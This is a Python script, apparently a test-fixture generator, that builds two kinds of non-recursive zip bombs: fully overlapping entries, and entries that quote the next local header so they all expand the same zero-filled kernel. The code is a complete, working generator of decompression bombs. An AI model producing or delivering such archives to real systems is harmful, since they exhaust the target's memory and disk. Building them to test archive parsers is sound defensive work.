#!/usr/bin/env python3
"""Writes the two non-recursive zip bomb constructions for the walk's tests and the reliability figures:

  overlap OUT KERNEL_MIB FILES   every central header points at the same local header (full overlap)
  quoted  OUT KERNEL_MIB FILES   each entry's Deflate stream quotes the next entry's local header in a
                                 stored block and goes on into that entry's data, so that every entry
                                 ends with the same kernel (the 42 KB construction: 250 files over a
                                 21 MiB kernel; the 10 MB one: 65534 files); only the first entry
                                 has its true CRC-32

The kernel is a run of zero bytes compressed by zlib. Prints the declared totals: files, bytes."""
import struct
import sys
import zlib


def kernel_stream(mib):
    c = zlib.compressobj(9, zlib.DEFLATED, -15)
    data = b""
    zeros = b"\0" * (1 << 20)
    for _ in range(mib):
        data += c.compress(zeros)
    return data + c.flush(), mib << 20, zlib.crc32(b"\0" * 0)


def crc_of_zeros(n, prefix=b""):
    crc = zlib.crc32(prefix)
    block = b"\0" * (1 << 20)
    while n:
        k = min(n, len(block))
        crc = zlib.crc32(block[:k], crc)
        n -= k
    return crc


def local_header(name, crc, csize, usize):
    return struct.pack("<4sHHHHHIIIHH", b"PK\3\4", 20, 0, 8, 0, 0x21, crc, csize, usize, len(name), 0) + name


def central_header(name, crc, csize, usize, offset):
    return struct.pack("<4sHHHHHHIIIHHHHHII", b"PK\1\2", 20, 20, 0, 8, 0, 0x21, crc, csize, usize,
                       len(name), 0, 0, 0, 0, 0x20, offset) + name


def end_record(count, size, offset):
    return struct.pack("<4sHHHHIIH", b"PK\5\6", 0, 0, count, count, size, offset, 0)


def names(n):
    out, i = [], 0
    alphabet = "ABCDEFGHIJKLMNOPQRSTUVWXYZ"
    while len(out) < n:
        s, k = "", i
        while True:
            s = alphabet[k % 26] + s
            k = k // 26 - 1
            if k < 0:
                break
        out.append(s.encode())
        i += 1
    return out


def overlap(mib, files):
    kernel, usize, _ = kernel_stream(mib)
    crc = crc_of_zeros(usize)
    first = names(files)
    body = local_header(first[0], crc, len(kernel), usize) + kernel
    central = b"".join(central_header(n, crc, len(kernel), usize, 0) for n in first)
    return body + central + end_record(files, len(central), len(body)), files, files * usize


def quoted(mib, files):
    kernel, kernel_size, _ = kernel_stream(mib)
    all_names = names(files)
    # Built from the last entry back: entry i's data is a stored block quoting entry i+1's local header,
    # followed by entry i+1's data. Pieces are collected and joined once (the files are many).
    compressed, usize = len(kernel), kernel_size
    headers = [None] * files
    pieces, quoted_plain = [], []
    for i in range(files - 1, 0, -1):
        headers[i] = (all_names[i], 0, compressed, usize)
        lfh = local_header(*headers[i])
        pieces.append(lfh)
        pieces.append(struct.pack("<BHH", 0, len(lfh), len(lfh) ^ 0xFFFF))
        quoted_plain.append(lfh)
        compressed += 5 + len(lfh)
        usize += len(lfh)
    # Only the first entry is ever reached by a walk over the local headers: the others keep a CRC-32 of
    # 0 (computing each would read gigabytes).
    prefix = b"".join(reversed(quoted_plain))
    headers[0] = (all_names[0], crc_of_zeros(kernel_size, prefix), compressed, usize)
    data = b"".join(reversed(pieces)) + kernel
    out = local_header(*headers[0]) + data
    central, offset = b"", 0
    for i in range(files):
        central += central_header(headers[i][0], headers[i][1], headers[i][2], headers[i][3], offset)
        offset += 30 + len(headers[i][0]) + (5 if i + 1 < files else 0)
    declared = sum(h[3] for h in headers)
    return out + central + end_record(min(files, 0xFFFF), len(central), len(out)), files, declared


def main():
    kind, out, mib, files = sys.argv[1], sys.argv[2], int(sys.argv[3]), int(sys.argv[4])
    archive, count, declared = (overlap if kind == "overlap" else quoted)(mib, files)
    with open(out, "wb") as f:
        f.write(archive)
    print(count, declared)


if __name__ == "__main__":
    main()
